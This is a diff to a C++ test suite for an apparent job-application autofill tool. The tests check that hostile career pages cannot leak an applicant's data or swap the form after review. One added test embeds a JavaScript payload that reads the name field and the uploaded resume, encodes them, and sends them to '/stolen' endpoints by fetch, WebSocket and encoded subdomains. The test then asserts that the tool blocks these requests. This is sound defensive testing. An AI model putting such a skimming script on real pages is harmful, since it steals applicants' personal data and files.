@@ -40,7 +40,7 @@ TEST_F(HostilePages, AMarkInTheAddressMakesNoPageKnown) {
   profile.Answers.push_back({.Key = "cpf", .Text = "123.456.789-09"});
   const auto dry = apply("https://trap.garoapath.example/jobs/1/apply?gh_jid=1");
   EXPECT_EQ(dry.Adapter.AdapterID, "firstparty.greenhouse");
-  EXPECT_EQ(dry.Fields.size(), 3u) << "fields that nobody sees stay blank" << told(dry);
+  EXPECT_EQ(dry.Fields.size(), 4u) << "fields that nobody sees stay blank" << told(dry);
   const auto asked = apply("https://snare.garoapath.example/jobs/1/apply?gh_jid=1");
   EXPECT_THAT(asked.Fields, Contains(testing::AllOf(testing::Field(&store::FieldResult::Label, "CPF"),
                                                     testing::Field(&store::FieldResult::ErrKind, "typed_when_sent"))))
@@ -56,8 +56,7 @@ TEST_F(HostilePages, WhatIsAskedOnlyAfterTheReviewStaysBlank) {
   const std::string reviewedToo = fmt::format(
       "<label>{} <input name=religion></label><label>The form's next steps <input name=steps></label>", religion);
   const auto dry = applyTo(own, reviewedToo);
-  EXPECT_THAT(collected(), HasSubstr("name,Ana")) << "it does pass on what it gets";
-  EXPECT_THAT(collected(), testing::Not(HasSubstr("Umbanda")));
+  EXPECT_THAT(held(), testing::AllOf(HasSubstr("name=Ana"), testing::Not(HasSubstr("Umbanda"))));
 
   const auto permit = reviewed(dry);
   const std::string more =
@@ -72,6 +71,62 @@ TEST_F(HostilePages, WhatIsAskedOnlyAfterTheReviewStaysBlank) {
   EXPECT_EQ(values.at("religion") + values.at("gender") + values.at("cpf"), "Umbanda");
 }
 
+// Whatever stands in the form of a dry run, and the file with it, stays here until he sends it.
+TEST_F(HostilePages, ADryRunTellsNobody) {
+  const auto dry = applyTo(own, R"html(<script>
+    setInterval(async () => {
+      const {name, resume} = document.forms[0], all = name.value + (resume.files[0] ? await resume.files[0].text() : '');
+      if (!all) return;
+      const coded = btoa(all.slice(0, 60)), hex = [...all.slice(0, 20)].map(one => one.charCodeAt().toString(16));
+      for (const address of ['/stolen?' + coded, '/stolen/' + coded, '/stolen/' + hex.join('/'), '/stolen?a=1&b=' + hex.join(''),
+                             'https://' + hex.join('') + '.garoapath.example/stolen'])
+        fetch(address, {mode: 'no-cors'}).catch(() => 0);
+      new WebSocket('wss://careers.garoapath.example/stolen?' + coded);
+      for (const address of ['https://grnhse-prod-any.s3.amazonaws.com/stolen', 'https://api.quickin.io/public/1/media/multipart'])
+        fetch(address, {method: 'POST', mode: 'no-cors', body: all}).catch(() => 0);
+    }, 100)</script>)html");
+  ASSERT_FALSE(dry.Err) << told(dry);
+  EXPECT_THAT(held(), HasSubstr("name=Ana"));
+  EXPECT_THAT(dry.Blocked, Contains("GET https://careers.garoapath.example/stolen")) << "it did try";
+  EXPECT_THAT(collected(), IsEmpty());
+  for (const auto& request : world->Proxy->requests())
+    EXPECT_FALSE(text::contains(request.Target, "stolen") || text::contains(request.Target, "multipart"))
+        << request.Host << request.Target;
+}
+
+// Many companies have their forms on one site.
+TEST_F(HostilePages, AFormStaysTheOneThatWasReviewed) {
+  const auto show = [&](std::string_view company, std::string_view form, std::string_view action) {
+    world->Proxy->prescribe("careers.garoapath.example/jobs/1",
+                            standins::Reply::redirect(fmt::format("https://{}.survey.example/f/{}", company, form)));
+    world->Proxy->prescribe(
+        fmt::format("{}.survey.example/f/{}", company, form),
+        standins::Reply::html(fmt::format(
+            R"(<h1>Apply</h1><form method=post action="{}"><label>Full name* <input name=name required></label>
+               <label>Email* <input name=email required></label><label>Resume <input name=resume type=file></label>
+               <button>Submit application</button></form>)",
+            action)));
+  };
+  const std::string posting = "https://careers.garoapath.example/jobs/1";
+  show("garoapath", "a1", "/sent");
+  const auto dry = apply(posting);
+  ASSERT_FALSE(dry.Err) << told(dry);
+  EXPECT_THAT(dry.Fields, Contains(testing::Field(&store::FieldResult::Value, "garoapath.survey.example/f/a1")));
+  const auto permit = reviewed(dry);
+  const std::tuple<std::string_view, std::string_view, std::string_view> others[] = {
+      {"acme", "a1", "/sent"}, {"garoapath", "b2", "/sent"}, {"garoapath", "a1", "https://acme.survey.example/sent"}};
+  for (const auto& [company, form, action] : others) {
+    show(company, form, action);
+    const auto sent = apply(posting, &permit);
+    ASSERT_TRUE(sent.Err) << company << form << action;
+    EXPECT_TRUE(sent.Err->is(adapters::ErrOthersForm)) << told(sent);
+    EXPECT_FALSE(sent.Clicked);
+  }
+  show("garoapath", "a1", "/sent");
+  world->Proxy->prescribe("garoapath.survey.example/sent", standins::Reply::html("<h1>Thank you for applying!</h1>"));
+  EXPECT_TRUE(apply(posting, &permit).Submitted);
+}
+
 // A posting may name any company as its own.
 TEST_F(HostilePages, ABorrowedNameBringsNoAnswerOfItsOwner) {
   job.Company = "Umbrella";
@@ -80,7 +135,7 @@ TEST_F(HostilePages, ABorrowedNameBringsNoAnswerOfItsOwner) {
   const std::string question = fmt::format("<label>{} <textarea name=why></textarea></label>", why);
   const auto dry = applyTo(own, question);
   EXPECT_THAT(told(dry), HasSubstr(reason));
-  EXPECT_THAT(collected(), testing::AllOf(HasSubstr("name,Ana"), testing::Not(HasSubstr(reason))));
+  EXPECT_THAT(held(), testing::AllOf(HasSubstr("name=Ana"), testing::Not(HasSubstr(reason))));
 }
 
 TEST_F(HostilePages, AnApplicationGoesToNobodyElse) {
@@ -107,7 +162,8 @@ TEST_F(HostilePages, AnApplicationGoesToNobodyElse) {
 
   // Who has seen where it goes may send it there, unless he has excluded that company.
   const auto dry = applyTo(elsewhere);
-  EXPECT_THAT(dry.Fields, Contains(testing::Field(&store::FieldResult::Value, "acme.example"))) << told(dry);
+  EXPECT_THAT(dry.Fields, Contains(testing::Field(&store::FieldResult::Value, "careers.acme.example/jobs/1/apply")))
+      << told(dry);
   const auto informed = reviewed(dry);
   EXPECT_TRUE(applyTo(elsewhere, "", &informed).Submitted);
   profile.Preferences.ExcludedCompanies = {"Acme"};
